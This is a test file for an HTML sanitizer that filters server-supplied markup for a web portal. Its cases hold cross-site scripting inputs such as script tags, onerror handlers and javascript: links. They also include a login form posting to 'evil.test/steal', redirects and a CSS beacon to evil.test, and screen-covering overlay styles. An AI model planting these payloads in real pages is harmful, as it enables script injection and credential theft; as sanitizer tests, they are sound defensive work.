import { describe, expect, it } from "vitest";
import { carriesScript, safeStyle, sanitizeMarkup } from "./server-markup";

describe("the allow-list for server markup", () => {
  it.each([
    // Formatting, lists, tables and pictures stay.
    [
      "<b>b</b><i>i</i><u>u</u><em>e</em><strong>s</strong><br>",
      "<b>b</b><i>i</i><u>u</u><em>e</em><strong>s</strong><br>",
    ],
    ["<ul><li>one</li></ul><ol><li>two</li></ol>", "<ul><li>one</li></ul><ol><li>two</li></ol>"],
    [
      '<table><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
      '<table><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
    ],
    ['<img src="/a.png" alt="Map" width="120">', '<img src="/a.png" alt="Map" width="120">'],
    ['<img src="data:image/png;base64,iVBO">', '<img src="data:image/png;base64,iVBO" alt="">'],
    ['<font color="#c00" face="Arial">f</font>', '<font color="#c00" face="Arial">f</font>'],
    // What runs, frames or loads is dropped.
    ["<b>x</b><script>alert(1)</script>", "<b>x</b>"],
    ['<p onclick="x()">p</p><img src="x.png" onerror="alert(1)">', '<p>p</p><img src="x.png" alt="">'],
    ['<iframe src="https://evil.test"></iframe><object data="x"></object><embed src="y">', ""],
    ['<svg><a href="#"><text>t</text></a></svg><math><mi>m</mi></math>', ""],
    [
      '<meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/"><link rel="stylesheet" href="/x.css">ok',
      "ok",
    ],
    // Forms and their controls go; the words around them stay.
    [
      '<form action="https://evil.test/steal" method="post">Log in<input name="user"><input type="password" name="p"><select><option>a</option></select><textarea>t</textarea><button>Send</button></form>',
      "Log inatSend",
    ],
    // Style sheets go with their content; the style attribute keeps only harmless declarations.
    ["<style>#main-region{display:none}</style>kept", "kept"],
    [
      '<div style="position:fixed;inset:0;z-index:9999;width:100vw;height:100vh;background:white">cover</div>',
      "<div>cover</div>",
    ],
    [
      '<span style="color: red; font-weight: bold; transform: scale(50); top: 0">c</span>',
      '<span style="color: red; font-weight: bold">c</span>',
    ],
    ['<span style="color: red;position:fixed">c</span>', '<span style="color: red">c</span>'],
    ['<span style="background-color: url(https://evil.test/x)">c</span>', "<span>c</span>"],
    ['<font color="red;position:fixed">c</font>', "<font>c</font>"],
    ['<img src="/a.png" alt="" width="100%;position:fixed" height="99999">', '<img src="/a.png" alt="">'],
    // The portal's own classes would lend a fixed box or a handler; others stay.
    [
      '<div class="zv-datepicker__outer-area js-alert-close css-1x notice">d</div>',
      '<div class="notice">d</div>',
    ],
    // Ids and data attributes could clobber or reach the portal's hooks.
    ['<p id="main-region" data-trigger="logout" aria-hidden="true">p</p>', "<p>p</p>"],
  ])("%s becomes %s", (markup, expected) => {
    expect(sanitizeMarkup(markup)).toBe(expected);
  });

  it.each([
    ["javascript:alert(1)", null],
    ["data:text/html,<b>x</b>", null],
    ["vbscript:x", null],
    ["https://example.test/a", "https://example.test/a"],
    ["mailto:desk@example.test", "mailto:desk@example.test"],
    ["tel:+34900000000", "tel:+34900000000"],
    ["/help", "/help"],
  ])("a link to %s keeps the address %s", (href, kept) => {
    const holder = document.createElement("div");
    holder.innerHTML = sanitizeMarkup(`<a href="${href}">go</a>`);
    expect(holder.querySelector("a")!.getAttribute("href")).toBe(kept);
  });

  it.each([
    ["javascript:alert(1)", null],
    ["data:text/html,<script>alert(1)</script>", null],
    ["data:image/gif;base64,R0lG", "data:image/gif;base64,R0lG"],
    ["https://img.example.test/a.png", "https://img.example.test/a.png"],
    ["a.png", "a.png"],
  ])("a picture at %s keeps the address %s", (src, kept) => {
    const holder = document.createElement("div");
    holder.innerHTML = sanitizeMarkup(`<img src="${src}">`);
    expect(holder.querySelector("img")!.getAttribute("src")).toBe(kept);
  });

  it("treats missing and empty markup as nothing, and other values as text", () => {
    expect(sanitizeMarkup(undefined)).toBe("");
    expect(sanitizeMarkup(null)).toBe("");
    expect(sanitizeMarkup("")).toBe("");
    expect(sanitizeMarkup(42)).toBe("42");
  });

  it.each([
    [
      "color:#fff; text-align:center; font-style:italic",
      "color: #fff; text-align: center; font-style: italic",
    ],
    ["text-decoration: underline line-through", "text-decoration: underline line-through"],
    ["font-size: 900px; max-width: 100%; left: 0", ""],
    ["color: expression(alert(1))", ""],
    ["color: red /* */; font-weight: 700", "font-weight: 700"],
  ])("the style %s keeps %s", (style, kept) => {
    expect(safeStyle(style)).toBe(kept);
  });

  it.each([
    ["<p>plain</p><form><input></form>", false],
    ["<script>alert(1)</script>", true],
    ['<a href="javascript:alert(1)">x</a>', true],
    ['<img src="x" onerror="alert(1)">', true],
    ['<iframe src="https://x.test"></iframe>', true],
  ])("%s carries script: %s", (markup, expected) => {
    expect(carriesScript(markup)).toBe(expected);
  });
});
